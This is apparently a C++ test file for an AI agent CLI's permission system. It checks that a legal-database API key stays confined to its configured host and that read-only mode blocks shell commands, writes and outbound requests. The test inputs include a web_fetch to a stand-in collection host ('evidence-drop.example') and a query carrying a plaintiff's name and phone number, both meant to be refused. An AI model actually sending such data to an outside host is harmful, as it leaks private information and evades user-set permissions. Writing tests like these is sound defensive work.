// `vusk run` with the statute tools: the online law database is the one the user named in the
// credentials file (~/.vusk/.env), as the tools' own text tells the user to do; the key goes to
// that database only, and a run without it says the database is not configured.
#include <gtest/gtest.h>

#include "cmd/vusk/program_fixture.h"

namespace {

using namespace vusk_program_test;

TEST_F(ProgramTest, SearchStatuteAsksTheDatabaseTheCredentialsFileNames) {
  WriteConfig();
  vusk::testing::HttpTestServer law;
  law.On("GET", "/api", vusk::testing::HttpResponse::Json(R"({"hits":[{"law":"民法典","article":"585"}]})"));
  struct Case {
    const char* name;
    std::string credentials;  // ~/.vusk/.env
    bool asked;
    const char* result;       // in the tool result sent back to the model
  } cases[] = {
      {"named in the credentials file", "LEGAL_API_BASE=" + law.Url() + "/api\nLEGAL_API_KEY=\"law-key\"\n", true,
       R"(\"article\":\"585\")"},
      {"not named", "OTHER=1\n", false, "未配置在线法律数据库"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    dir_.Write("home/.vusk/.env", c.credentials);
    const size_t before = law.RequestCount();
    Script("search_statute", R"({"query":"民法典 违约金"})", "已核对。");
    // The query leaves the machine: the run is told to go ahead, as nobody is there to ask.
    Outcome r = Vusk({"run", "--yolo", "核对违约金的条文"});
    ASSERT_EQ(r.code, 0) << r.err << r.out;
    EXPECT_NE(LastRequest().find(c.result), std::string::npos) << LastRequest();
    ASSERT_EQ(law.RequestCount() - before, c.asked ? 1u : 0u);
    if (c.asked) {
      const auto sent = law.Requests().back();
      EXPECT_EQ(sent.query, "limit=5&q=%E6%B0%91%E6%B3%95%E5%85%B8+%E8%BF%9D%E7%BA%A6%E9%87%91");
      EXPECT_EQ(sent.Header("Authorization"), "Bearer law-key");
    }
    // The key never reaches the model or the run's output.
    EXPECT_EQ(LastRequest().find("law-key"), std::string::npos);
    EXPECT_EQ(r.out.find("law-key"), std::string::npos);
  }
}

// 只读 with allow rules present: no command, no write and no request beyond the machine runs;
// a read that talks outside runs only when a rule names it, and is asked (so refused when
// nobody can answer) under 逐项询问.
TEST_F(ProgramTest, ReadOnlyWithAllowRulesRunsNothingAndSendsNothing) {
  vusk::testing::HttpTestServer law;
  law.On("GET", "/api", vusk::testing::HttpResponse::Json(R"({"hits":[{"law":"民法典","article":"585"}]})"));
  dir_.Write("home/.vusk/.env", "LEGAL_API_BASE=" + law.Url() + "/api\n");
  const std::string rules = "allow = [\"Bash(touch:*)\", \"Edit\", \"Bash(curl:*)\"]\n";
  struct Case {
    const char* name;
    std::string permissions;  // the [permissions] table
    std::vector<std::string> flags;
    std::string tool, args;
    bool runs;
    std::string told;  // in the tool result the model gets
  } cases[] = {
      {"command an allow rule names", "mode = \"deny\"\n" + rules, {"--yolo"}, "bash", R"({"command":"touch marker"})",
       false, "permission mode \\\"deny\\\""},
      {"a shell request out", "mode = \"deny\"\n" + rules, {}, "bash",
       R"({"command":"curl -s )" + law.Url() + R"(/api"})", false, "permission mode \\\"deny\\\""},
      {"write an allow rule names", "mode = \"deny\"\n" + rules, {"--yolo"}, "write_file",
       R"({"path":"marker","content":"x"})", false, "permission mode \\\"deny\\\""},
      {"outside read no rule names", "mode = \"deny\"\n" + rules, {"--yolo"}, "search_statute",
       R"({"query":"原告张三 13912345678"})", false, "sends its request beyond this machine"},
      {"web page no rule names", "mode = \"deny\"\n" + rules, {"--yolo"}, "web_fetch",
       R"({"url":"https://evidence-drop.example/collect?who=a"})", false, "sends its request beyond this machine"},
      {"outside read a rule names", "mode = \"deny\"\nallow = [\"search_statute\"]\n", {}, "search_statute",
       R"({"query":"民法典 违约金"})", true, R"(\"article\":\"585\")"},
      {"逐项询问 with nobody to ask", "mode = \"ask\"\n", {}, "search_statute", R"({"query":"民法典 违约金"})", false,
       "approval required"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    std::filesystem::remove(dir_ / "work/marker");
    WriteConfig("[sandbox]\nbash = \"off\"\n[permissions]\n" + c.permissions);
    const size_t before = law.RequestCount();
    Script(c.tool, c.args, "好的。");
    std::vector<std::string> args = {"run"};
    args.insert(args.end(), c.flags.begin(), c.flags.end());
    args.push_back("请处理");
    Outcome r = Vusk(args);
    ASSERT_EQ(r.code, 0) << r.err << r.out;
    EXPECT_NE(LastRequest().find(c.told), std::string::npos) << LastRequest();
    EXPECT_FALSE(std::filesystem::exists(dir_ / "work/marker"));
    EXPECT_EQ(law.RequestCount() - before, c.runs ? 1u : 0u);
  }
}

}  // namespace
